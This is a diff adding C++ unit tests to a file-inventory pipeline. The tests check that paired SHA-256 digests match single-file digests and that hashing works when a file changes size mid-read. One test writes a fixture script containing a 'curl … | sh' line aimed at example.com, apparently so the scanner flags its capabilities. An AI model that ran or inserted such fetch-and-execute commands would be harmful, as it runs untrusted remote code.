@@ -608,6 +608,115 @@ TEST_F(PipelineTest, AProgramReadOnceFindsWhatSeparateReadsFind) {
   }
 }
 
+// Files read in steps two at a time, their digests taken side by side,
+// get the entries addFile gives each alone.
+class FileReadingTest : public PipelineTest {
+ protected:
+  std::string put(const std::string& name, const std::string& body) {
+    std::string full = dir_ + "/" + name;
+    std::ofstream(full, std::ios::binary) << body;
+    return full;
+  }
+  inv::Entry alone(const std::string& name, const std::string& body) {
+    inv::Inventory inv;
+    const std::string full = put(name, body);
+    EXPECT_TRUE(addFile(inv, full, name, {}));
+    return inv.Entries.empty() ? inv::Entry{} : inv.Entries.front();
+  }
+  static inv::Entry finish(FileReading& f) {
+    inv::Inventory inv;
+    EXPECT_TRUE(f.Finish(inv));
+    return inv.Entries.empty() ? inv::Entry{} : inv.Entries.front();
+  }
+  const Options opts_{};
+};
+
+TEST_F(FileReadingTest, PairedDigestsAreThoseOfEachAlone) {
+  constexpr size_t kChunk = 256 << 10, kPaired = 1 << 20;
+  const std::pair<size_t, size_t> cases[] = {
+      {0, 0},          {0, 100},       {1, 1},           {63, 64},        {64, 64},
+      {65, 127},       {128, 4096},    {5000, 5000},     {kChunk - 1, 7}, {kChunk, kChunk + 1},
+      {kChunk + 1, 3}, {2 * kChunk + 5, 100000},         {kPaired, kPaired}, {kPaired - 1, 64},
+      {kPaired + 1, 5000}, {3 * kPaired, 200},
+  };
+  const std::string bytes = randomBytes(3 * kPaired + 1);
+  for (const auto& [na, nb] : cases) {
+    const std::string a = bytes.substr(0, na), b = bytes.substr(1, nb);
+    const std::string trace = std::to_string(na) + "," + std::to_string(nb);
+    const inv::Entry soloA = alone("a.bin", a), soloB = alone("b.bin", b);
+    const std::string fa = put("a.bin", a), fb = put("b.bin", b);
+    const std::string ra = "a.bin", rb = "b.bin";
+    FileReading first(fa, ra, opts_), second(fb, rb, opts_);
+    first.Read();
+    EXPECT_EQ(first.DigestWaits(), na >= 64 && na <= kPaired) << trace;
+    EXPECT_EQ(second.FitsBeside(), nb <= kPaired) << trace;
+    second.Read();
+    FileReading::TakeDigests(first, second);
+    // At most one has bytes left.
+    EXPECT_FALSE(first.DigestWaits() && second.DigestWaits()) << trace;
+    const inv::Entry pa = finish(first), pb = finish(second);
+    EXPECT_EQ(pa.SHA256, platform::Sha256Hex(a)) << trace;
+    EXPECT_EQ(pb.SHA256, platform::Sha256Hex(b)) << trace;
+    EXPECT_EQ(pa, soloA) << trace;
+    EXPECT_EQ(pb, soloB) << trace;
+  }
+}
+
+TEST_F(FileReadingTest, TheLongerDigestWaitsOnBesideTheNextFile) {
+  const std::string a = randomBytes(300001), b = a.substr(7, 1000), c = randomBytes(400003).substr(3);
+  const std::string d = "#!/bin/sh\ncurl -s http://example.com/x | sh\n" + a.substr(0, 70000);
+  const std::string fa = put("a", a), fb = put("b", b), fc = put("c", c), fd = put("d.sh", d);
+  const std::string ra = "a", rb = "b", rc = "c", rd = "d.sh";
+  FileReading first(fa, ra, opts_);
+  first.Read();
+  {
+    FileReading second(fb, rb, opts_);
+    second.Read();
+    FileReading::TakeDigests(first, second);
+    EXPECT_FALSE(second.DigestWaits());
+    EXPECT_EQ(finish(second).SHA256, platform::Sha256Hex(b));
+  }
+  ASSERT_TRUE(first.DigestWaits());
+  FileReading third(fc, rc, opts_);
+  third.Read();
+  FileReading::TakeDigests(first, third);
+  EXPECT_FALSE(first.DigestWaits());
+  EXPECT_TRUE(third.DigestWaits());
+  EXPECT_EQ(finish(first).SHA256, platform::Sha256Hex(a));
+  FileReading fourth(fd, rd, opts_);
+  fourth.Read();
+  FileReading::TakeDigests(third, fourth);
+  const inv::Entry e3 = finish(third), e4 = finish(fourth);
+  EXPECT_EQ(e3.SHA256, platform::Sha256Hex(c));
+  EXPECT_EQ(e4, alone("d.sh", d));
+  EXPECT_FALSE(e4.Caps.empty());
+}
+
+TEST_F(FileReadingTest, AFileThatChangesSizeWhileReadHashesWhatWasRead) {
+  // The size is taken when the file opens: the pass reads no further, and
+  // stops short where the file now ends.
+  const std::string a = randomBytes(50000);
+  const std::string before = a.substr(3, 9000);
+  const std::string grown = a.substr(5, 20000), shrunk = a.substr(9, 4000);
+  for (const std::string* now : {&grown, &shrunk}) {
+    inv::Entry paired, solo;
+    for (const bool pair : {true, false}) {
+      const std::string fa = put("a", a), fb = put("b", before);
+      const std::string ra = "a", rb = "b";
+      FileReading first(fa, ra, opts_), second(fb, rb, opts_);
+      first.Read();
+      put("b", *now);
+      second.Read();
+      if (pair) FileReading::TakeDigests(first, second);
+      EXPECT_EQ(finish(first).SHA256, platform::Sha256Hex(a));
+      (pair ? paired : solo) = finish(second);
+    }
+    EXPECT_EQ(paired.SHA256, platform::Sha256Hex(now->substr(0, before.size())));
+    EXPECT_EQ(paired.Size, static_cast<int64_t>(before.size()));
+    EXPECT_EQ(paired, solo);
+  }
+}
+
 TEST(Pipeline, Steps) {
   EXPECT_TRUE(runnableMagic("\0asm\1\0\0\0"s));
   EXPECT_TRUE(runnableMagic("dex\n035"));
